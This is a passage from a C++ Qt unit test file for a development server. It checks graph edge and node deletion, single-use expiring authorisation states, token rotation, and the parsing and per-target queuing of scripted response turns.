        db.addEdge("u1", {"c", "a", "", ""});
        // Neighbours count edges in both directions: "a" has an outgoing edge to "b" and an
        // incoming one from "c".
        QCOMPARE(db.neighbours("u1", "a").size(), std::size_t(2));
        // Deleting a node also deletes every edge touching it; deleting it again returns false.
        QVERIFY(db.deleteNode("u1", "a"));
        QVERIFY(!db.deleteNode("u1", "a"));
        QCOMPARE(db.listEdges("u1").size(), std::size_t(0));
        QCOMPARE(db.neighbours("u1", "b").size(), std::size_t(0));

        // An authorisation state is single-use: taking it returns its user and provider and
        // removes it, and a state whose expiry is already past is never returned.
        db.putAuthorizeState("h", "u1", "gmail", nowMs() + 60000);
        QCOMPARE(db.takeAuthorizeState("h", nowMs())->second, std::string("gmail"));
        QVERIFY(!(db.takeAuthorizeState("h", nowMs())));
        db.putAuthorizeState("old", "u1", "gmail", nowMs() - 1);
        QVERIFY(!(db.takeAuthorizeState("old", nowMs())));

        // A token can be marked rotated only once, and findToken matches on kind as well as value,
        // so a refresh token is not found as an access token.
        db.insertToken("t", "u1", "refresh", nowMs() + 1000, "f1");
        QVERIFY(db.markRotated("t", nowMs()));
        QVERIFY(!db.markRotated("t", nowMs()));
        QVERIFY(db.findToken("t", "refresh")->rotatedMs);
        QVERIFY(!(db.findToken("t", "access")));
    }

    void scriptedTurnParsing()
    {
        // A plain string line gets a newline appended, an object may carry a line with a delay,
        // "raw" bytes are used without a newline and an item with only a delay has empty bytes.
        const auto turn = parseScriptedTurn(QJsonObject{
            {"lines", QJsonArray{"a", QJsonObject{{"line", "b"}, {"delayMs", 5}},
                                 QJsonObject{{"raw", "c"}}, QJsonObject{{"delayMs", 7}}}},
            {"status", 503},
            {"target", "flow-state"}});
        QCOMPARE(turn.status, 503);
        QCOMPARE(turn.target, std::string("flow-state"));
        QCOMPARE(turn.items.size(), std::size_t(4));
        QCOMPARE(turn.items[0].bytes, std::string("a\n"));
        QCOMPARE(turn.items[1].delayMs, 5);
        QCOMPARE(turn.items[2].bytes, std::string("c"));
        QCOMPARE(turn.items[3].bytes, std::string());
        // Rejected: an item with both "line" and "raw", an unknown target, a status outside the
        // valid HTTP range and a body with no "lines".
        QVERIFY_THROWS_EXCEPTION(
            HttpError, parseScriptedTurn(QJsonObject{
                           {"lines", QJsonArray{QJsonObject{{"line", "x"}, {"raw", "y"}}}}}));
        QVERIFY_THROWS_EXCEPTION(
            HttpError, parseScriptedTurn(QJsonObject{{"lines", QJsonArray{}}, {"target", "x"}}));
        QVERIFY_THROWS_EXCEPTION(
            HttpError, parseScriptedTurn(QJsonObject{{"lines", QJsonArray{}}, {"status", 99}}));
        QVERIFY_THROWS_EXCEPTION(HttpError, parseScriptedTurn(QJsonObject{}));

        // Queued turns are taken per target, and a turn without a target goes to "chat", so "2" is
        // taken from chat even though "1" was queued first for "flow-state".
        TestControl control;
        control.queue(
            parseScriptedTurn(QJsonObject{{"lines", QJsonArray{"1"}}, {"target", "flow-state"}}));
        control.queue(parseScriptedTurn(QJsonObject{{"lines", QJsonArray{"2"}}}));
        QCOMPARE(control.take("chat")->items[0].bytes, std::string("2\n"));
        QVERIFY(!(control.take("chat")));
        QCOMPARE(control.take("flow-state")->items[0].bytes, std::string("1\n"));
    }
};

// Provides main with a non-GUI application object; the moc include is needed because the Q_OBJECT
// class is defined in this .cpp file.
QTEST_GUILESS_MAIN(TestDevServerUnit)
#include "test_unit.moc"
